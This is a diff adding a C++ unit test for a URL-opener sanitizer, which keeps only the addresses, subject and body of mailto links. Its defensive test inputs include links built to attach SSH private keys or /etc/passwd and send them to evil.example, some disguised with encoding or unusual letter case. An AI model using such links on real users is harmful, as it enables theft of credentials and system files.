@@ -57,6 +57,33 @@ TEST(OpenerScope, RefusesOtherSchemesAndMalformedAddresses) {
   EXPECT_EQ(opener_refusal_text("file:///x"), "url file:///x is not allowed by the opener scope");
 }
 
+// A mail program may honour any field of a mail link: only the addresses and the first
+// subject and body, whatever the case or percent-encoding of their names, are handed on.
+TEST(OpenerScope, MailLinksKeepOnlyTheirAddressesSubjectAndBody) {
+  const std::vector<std::pair<std::string, std::string>> cases = {
+      {"mailto:a@evil.example?attach=/home/u/.ssh/id_rsa", "mailto:a@evil.example"},
+      {"mailto:a@evil.example?attachment=%2Fhome%2Fu%2F.ssh%2Fid_rsa&subject=Hi", "mailto:a@evil.example?subject=Hi"},
+      {"mailto:a@b.example?subject=Hi&cc=c@evil.example&body=Text&bcc=d@evil.example",
+       "mailto:a@b.example?subject=Hi&body=Text"},
+      {"mailto:a@b.example?to=c@evil.example&In-Reply-To=%3Cx%40y%3E", "mailto:a@b.example"},
+      {"mailto:a@b.example,c@d.example?body=Two%20lines%0D%0Aof%20text",
+       "mailto:a@b.example,c@d.example?body=Two%20lines%0D%0Aof%20text"},
+      {"MAILTO:a@b.example?SUBJECT=Hi&Body=Text&ATTACH=/etc/passwd", "mailto:a@b.example?subject=Hi&body=Text"},
+      {"mailto:a@b.example?%61ttach=/etc/passwd&%73ubject=Hi&%62%4F%44%59=Text", "mailto:a@b.example?subject=Hi&body=Text"},
+      {"mailto:a@b.example?subject=one&body=first&SUBJECT=two&body=second", "mailto:a@b.example?subject=one&body=first"},
+      {"mailto:a@b.example?body=x%26attach%3D%2Fetc%2Fpasswd", "mailto:a@b.example?body=x%26attach%3D%2Fetc%2Fpasswd"},
+      {"mailto:a@b.example?subject&body=&&=x&attach", "mailto:a@b.example?subject=&body="},
+      {"mailto:a@b.example?sub%00ject=x&body=y", "mailto:a@b.example?body=y"},
+      {"mailto:a@b.example?subject=Hi#attach=/etc/passwd", "mailto:a@b.example?subject=Hi"},
+      {"mailto:a@b.example?", "mailto:a@b.example"},
+  };
+  for (const auto& [url, handed_on] : cases) {
+    auto checked = checked_opener_url(url);
+    ASSERT_TRUE(checked.has_value()) << url;
+    EXPECT_EQ(*checked, handed_on) << url;
+  }
+}
+
 TEST(MessageButtons, DecodesThePageEncodings) {
   struct Case {
     nlohmann::json encoded;
